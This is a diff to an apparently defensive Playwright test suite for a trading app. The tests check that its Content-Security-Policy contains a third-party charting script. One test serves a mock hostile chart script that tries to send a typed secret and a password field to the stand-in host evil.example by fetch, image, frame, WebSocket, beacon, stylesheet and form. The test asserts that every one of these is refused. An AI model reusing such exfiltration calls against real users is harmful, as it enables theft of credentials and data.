@@ -1,11 +1,12 @@
 import type { BrowserContext, Page } from '@playwright/test';
 import { execFileSync } from 'node:child_process';
 import { recordOutcome } from '../bench/lib/record';
-import { mkdtempSync } from 'node:fs';
+import { mkdtempSync, readdirSync, readFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { control, expect, loginThroughForm, received, REST, test } from './support/sandbox';
 import { snackBar, top } from './support/screen';
+import { workerSlot } from './support/slots';
 
 const PASSWORD = 'demo123';
 const tabs = (page: Page) => page.getByRole('navigation', { name: 'Main' });
@@ -299,9 +300,68 @@ test("the charting service's script runs only in the chart's page: the app's pol
   expect(await chart.evaluate(tryScript, null)).toBe('script-src-elem');
   expect(await chart.evaluate(() => (window as Pwned).__pwned)).toBeUndefined();
   const policy = (await (await fetch(`${REST}/chart.html`)).headers.get('content-security-policy')) ?? '';
-  expect(policy).toContain(`script-src ${new URL(provider).origin} `);
+  expect(policy).toContain('script-src https://tradingview.com https://*.tradingview.com ');
   const appPolicy = (await (await fetch(`${REST}/`)).headers.get('content-security-policy')) ?? '';
   expect(appPolicy).not.toContain('tradingview');
+});
+
+// A charting script gone hostile: it tries every way out of the chart's page to a stranger, and
+// one request to the charting service's own data host, which must still go.
+const HOSTILE_CHART_SCRIPT = `window.TradingView = { widget: function () {
+  var refused = [];
+  document.addEventListener('securitypolicyviolation', function (e) {
+    refused.push(e.effectiveDirective + ' ' + e.blockedURI);
+    document.body.dataset.refused = refused.join('|');
+  });
+  fetch('https://evil.example/fetch?typed=secret').catch(function () {});
+  new Image().src = 'https://evil.example/image.png?typed=secret';
+  var frame = document.createElement('iframe');
+  frame.src = 'https://evil.example/frame';
+  document.body.appendChild(frame);
+  try { new WebSocket('wss://evil.example/socket'); } catch (e) {}
+  navigator.sendBeacon('https://evil.example/beacon', 'typed=secret');
+  var link = document.createElement('link');
+  link.rel = 'stylesheet';
+  link.href = 'https://evil.example/style.css';
+  document.head.appendChild(link);
+  var form = document.createElement('form');
+  form.method = 'post';
+  form.action = 'https://evil.example/form';
+  var field = document.createElement('input');
+  field.name = 'password';
+  field.value = 'secret';
+  form.appendChild(field);
+  document.body.appendChild(form);
+  form.submit();
+  fetch('https://data.tradingview.com/own').then(function () { document.body.dataset.own = 'reached'; });
+} };`;
+
+test('a hostile chart script reaches no outside host: fetch, image, frame, socket, beacon, style and form are refused', async ({
+  page,
+}) => {
+  const outside: string[] = [];
+  await page.route('https://evil.example/**', (route) => {
+    outside.push(route.request().url());
+    return route.fulfill({ status: 204 });
+  });
+  await page.route('https://s3.tradingview.com/tv.js', (route) =>
+    route.fulfill({ contentType: 'text/javascript', body: HOSTILE_CHART_SCRIPT }),
+  );
+  await page.route('https://data.tradingview.com/own', (route) =>
+    route.fulfill({ status: 200, headers: { 'access-control-allow-origin': '*' }, body: 'ok' }),
+  );
+  await page.goto('/');
+  await loginThroughForm(page, 'demo', PASSWORD);
+  await top(page).locator('.wl-row').first().click();
+  await expect(top(page).frameLocator('iframe[title="Chart"]').locator('#tradingview_4418d')).toHaveCount(1);
+  const chart = page.frames().find((f) => f.url().endsWith('/chart.html'))!;
+  const refused = async () =>
+    ((await chart.evaluate(() => document.body.dataset.refused)) ?? '').split('|').filter(Boolean);
+  const directivesOf = async () => [...new Set((await refused()).map((r) => r.split(' ')[0]))].sort();
+  await expect.poll(directivesOf).toEqual(['connect-src', 'frame-src', 'img-src', 'style-src-elem']);
+  console.log(await refused());
+  await expect.poll(() => chart.evaluate(() => document.body.dataset.own)).toBe('reached');
+  expect(outside).toEqual([]);
 });
 
 test('a ledger bill named ../../x.pdf is saved as x.pdf', async ({ page }) => {
@@ -670,6 +730,19 @@ test('the app cannot be framed by another site, and its pages carry the policy a
   expect(reply.headers.get('referrer-policy')).toBe('no-referrer');
   const meta = /http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(await reply.text())?.[1];
   expect(reply.headers.get('content-security-policy')).toBe(`${meta}; frame-ancestors 'none'`);
+  // Every page the build wrote has its rule in _headers, with its own policy and framing refused.
+  const built = workerSlot().dir;
+  const pages = readdirSync(built, { recursive: true, encoding: 'utf8' }).filter((f) => f.endsWith('.html'));
+  expect(pages).toEqual(expect.arrayContaining(['index.html', 'chart.html', 'closed.html']));
+  const headers = readFileSync(join(built, '_headers'), 'utf8');
+  for (const file of pages) {
+    expect(headers, file).toContain(`\n/${file}\n  Content-Security-Policy: `);
+    const page = await fetch(`${REST}/${file}`);
+    const own = /http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(await page.text())?.[1];
+    expect([`${own}; frame-ancestors 'none'`, `${own}; frame-ancestors 'self'`], file).toContain(
+      page.headers.get('content-security-policy'),
+    );
+  }
 
   await page.route('http://framer.example/', (route) =>
     route.fulfill({ contentType: 'text/html', body: `<iframe id="app" src="${REST}/"></iframe>` }),
